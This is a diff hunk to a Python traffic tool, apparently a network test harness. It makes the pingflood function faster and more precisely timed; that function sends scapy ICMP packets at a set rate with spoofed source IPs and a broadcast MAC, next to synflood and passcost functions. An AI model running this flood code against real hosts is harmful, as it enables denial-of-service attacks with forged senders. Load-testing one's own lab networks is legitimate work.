@@ -200,17 +200,20 @@ def synflood(host, source, rate):
 
 
 def pingflood(host, iface, rate):
-    from scapy.all import ICMP, IP, Ether, conf, sendp  # noqa: PLC0415
+    from scapy.all import ICMP, IP, Ether, conf  # noqa: PLC0415
     conf.verb = 0
+    link = conf.L2socket(iface=iface)
     interval = 1.0 / rate
     prefix = host.rsplit(".", 1)[0]
     n = 0
+    next_at = time.monotonic()
     while True:
         sender = "%s.%d" % (prefix, 2 + n % 90)  # 128.128.1.2 to .91: nobody's
         n += 1
-        sendp(Ether(src="ff:ff:ff:ff:ff:ff", dst="02:00:00:00:02:17") / IP(src=sender, dst=host) /
-              ICMP(id=n, seq=n), iface=iface)
-        time.sleep(interval)
+        link.send(Ether(src="ff:ff:ff:ff:ff:ff", dst="02:00:00:00:02:17") / IP(src=sender, dst=host) /
+                  ICMP(id=n, seq=n))
+        next_at += interval
+        time.sleep(max(0.0, next_at - time.monotonic()))
 
 
 def passcost(host, count):
